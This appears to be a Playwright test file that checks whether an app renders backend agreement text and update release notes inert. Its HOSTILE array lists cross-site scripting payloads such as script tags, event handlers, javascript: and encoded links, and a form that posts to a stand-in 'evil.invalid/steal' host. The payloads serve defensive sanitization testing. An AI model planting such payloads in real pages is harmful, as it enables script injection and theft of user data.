import type { Page } from '@playwright/test';

import { consoleLines, devControl, expect, shot, test } from './fixtures';
import { offerAndroidRelease, openHome, prompt, resetStandInAroundEach, setRelease } from './update_helpers';

// What a hostile or broken backend text might hold: each line tries to run, load, style or navigate.
const HOSTILE = [
  '<h3>条款<script>window.__ran = "script"</script></h3>',
  '<p onclick="window.__ran = \'onclick\'" style="position:fixed;inset:0;background:red">段落一</p>',
  '<img src="http://evil.invalid/pixel.png" onerror="window.__ran = \'onerror\'">',
  '<iframe src="http://evil.invalid/frame"></iframe><object data="http://evil.invalid/o"></object>',
  '<embed src="http://evil.invalid/e"><link rel="stylesheet" href="http://evil.invalid/s.css">',
  '<style>body { display: none }</style><svg onload="window.__ran = \'svg\'"><circle r="9"/></svg>',
  '<form action="http://evil.invalid/steal"><input name="p"><button>提交</button></form>',
  '<p>脚本链接<a href="javascript:window.__ran=\'link\'">《脚本》</a>',
  '数据链接<a href=" data:text/html,<script>alert(1)</script>">《数据》</a>',
  '编码链接<a href="&#106;avascript&colon;window.__ran=1">《编码》</a></p>',
  '<p>正常链接<a href="https://www.qinghe-mall.example/privacy.html" target="_blank">《隐私政策》</a>',
  '<!-- <script>window.__ran = "comment"</script> --><![CDATA[<b>x]]>',
  '<div><ul><li>未闭合<li>列表<b>粗体&amp;&lt;b&gt;&#x41;&nbsp;&copy;',
  `<p>${'长'.repeat(5000)}</p>`,
].join('');

resetStandInAroundEach();

/** Everything the hostile text could have done, gathered from the page. */
function watch(page: Page) {
  // The lists are returned while still empty and fill up as events arrive, so a caller must start
  // watching before it opens the app and compare only at the end.
  const evil: string[] = [];
  const dialogs: string[] = [];
  const popups: string[] = [];
  // The event fires when a request is issued, so an attempted load is recorded even though the
  // host cannot be reached.
  page.on('request', (request) => request.url().includes('evil.invalid') && evil.push(request.url()));
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    // Once a dialog listener exists, Playwright no longer closes dialogs by itself, and an open
    // one would block the page.
    void dialog.dismiss();
  });
  page.context().on('page', (popup) => popups.push(popup.url()));
  return { evil, dialogs, popups };
}

/** The tags and attributes inside a drawn document, and whether any hostile code ran. */
async function inspect(page: Page, testId: string) {
  return page.getByTestId(testId).evaluate((root) => {
    // Takes the descendants only; the element with the test id itself is left out of the lists.
    const elements = [...root.querySelectorAll('*')];
    // Tags and attribute names are made unique and sorted, so a check depends on what was drawn
    // and not on how often or in which order. `__ran` becomes null when unset, to suit `toBeNull`.
    return {
      ran: (window as { __ran?: unknown }).__ran ?? null,
      tags: [...new Set(elements.map((element) => element.tagName.toLowerCase()))].sort(),
      attributes: [...new Set(elements.flatMap((element) => element.getAttributeNames()))].sort(),
      links: [...root.querySelectorAll('[role="link"]')].map((link) => link.textContent),
      bodyShown: getComputedStyle(document.body).display !== 'none',
    };
  });
}

test.describe('backend HTML is drawn inert', () => {
  test('a hostile agreement: nothing runs, loads or navigates; the safe link only reports its tap', async ({
    page,
    openApp,
    request,
    standIn,
  }) => {
    await devControl(request, standIn.origin, '/__dev/config', {
      agreements: { CustomerAgreement: HOSTILE },
    });
    const seen = watch(page);
    await openApp({ query: { os: 'android' } });
    await page.getByTestId('agreement-dialog').getByRole('link', { name: '《用户协议》' }).click();
    const document = page.getByTestId('agreement-document');
    await expect(document).toContainText('段落一');
    // Entities are decoded exactly once: the escaped b tag in the source appears as visible
    // characters and does not turn into a second bold element.
    await expect(document).toContainText('粗体&<b>A\u00a0©');
    await page.screenshot({ path: shot('agreement-hostile.png') });

    // Agreement-page-only elements (the page's own views are React Native's divs).
    const drawn = await inspect(page, 'agreement-document');
    expect(drawn.ran).toBeNull();
    // The hostile style sheet hides the body, so a visible body shows that it was not applied.
    expect(drawn.bodyShown).toBe(true);
    for (const tag of [
      'script',
      'style',
      'iframe',
      'img',
      'object',
      'embed',
      'link',
      'svg',
      'form',
      'input',
      'button',
    ])
      expect(drawn.tags).not.toContain(tag);
    // Without an `href` the browser has nothing to follow on its own, so a tap can only do what
    // the app's handler does.
    expect(
      drawn.attributes.filter((name) => name.startsWith('on') || ['href', 'src', 'action'].includes(name)),
    ).toEqual([]);
    // The text holds four links. The script, data and entity-encoded ones lose the link role and
    // stay as words; only the https one keeps it.
    expect(drawn.links).toEqual(['《隐私政策》']);
    await expect(document.getByRole('heading', { level: 3, name: '条款' })).toBeVisible();

    const url = page.url();
    // These are found by text, since they no longer have a link role to search for.
    for (const name of ['《脚本》', '《数据》', '《编码》']) await document.getByText(name).click();
    const safe = document.getByRole('link', { name: '《隐私政策》' });
    await safe.click();
    await safe.click({ button: 'middle' });
    await safe.click({ modifiers: ['Control'] });
    await safe.focus();
    await page.keyboard.press('Enter');
    // Four gestures, three reports: a middle press fires `auxclick` instead of `click`, which
    // leaves the plain click, the Ctrl click and Enter. The poll gives the last line time to
    // arrive before the exact comparison.
    await expect
      .poll(() => consoleLines.get(page)!.filter((line) => line.startsWith('tapped ')).length)
      .toBe(3);
    expect(consoleLines.get(page)!.filter((line) => line.startsWith('tapped '))).toEqual(
      Array(3).fill('tapped https://www.qinghe-mall.example/privacy.html'),
    );
    expect(page.url()).toBe(url);
    expect(await page.evaluate(() => (window as { __ran?: unknown }).__ran ?? null)).toBeNull();
    expect(seen).toEqual({ evil: [], dialogs: [], popups: [] });
    await expect(page.getByTestId('agreement-page')).toBeVisible();
  });

  test('hostile release notes in the update prompt: drawn as text, nothing runs or loads', async ({
    page,
    openApp,
    request,
    standIn,
  }) => {
    await offerAndroidRelease(request, standIn.origin, { isForceUpdate: false });
    // The first call makes a release available and this one then puts the hostile text in as its
    // notes, so the order matters.
    await setRelease(request, standIn.origin, { platform: 'android', updateContent: HOSTILE });
    const seen = watch(page);
    await openHome(page, openApp, request, standIn.origin);
    await expect(prompt(page)).toBeVisible();
    const notes = page.getByTestId('update-notes');
    await expect(notes).toContainText('段落一');
    const drawn = await inspect(page, 'update-notes');
    expect(drawn.ran).toBeNull();
    // A full list and not a list of banned tags, so an unexpected element fails too. An `a` may be
    // drawn, but the attribute list below has no `href` for it.
    expect(drawn.tags).toEqual(['a', 'b', 'div', 'h3', 'li', 'p', 'span', 'ul']);
    expect(drawn.attributes).toEqual(['role', 'style', 'tabindex']);
    await notes.getByText('《脚本》').click();
    const url = page.url();
    await notes.getByRole('link', { name: '《隐私政策》' }).click();
    // The script link was tapped first, so exactly one reported line also shows that its tap was
    // not reported.
    await expect
      .poll(() => consoleLines.get(page)!.filter((line) => line.startsWith('tapped ')))
      .toEqual(['tapped https://www.qinghe-mall.example/privacy.html']);
    expect(page.url()).toBe(url);
    expect(await page.evaluate(() => (window as { __ran?: unknown }).__ran ?? null)).toBeNull();
    expect(seen).toEqual({ evil: [], dialogs: [], popups: [] });
    await expect(prompt(page)).toBeVisible();
  });
});
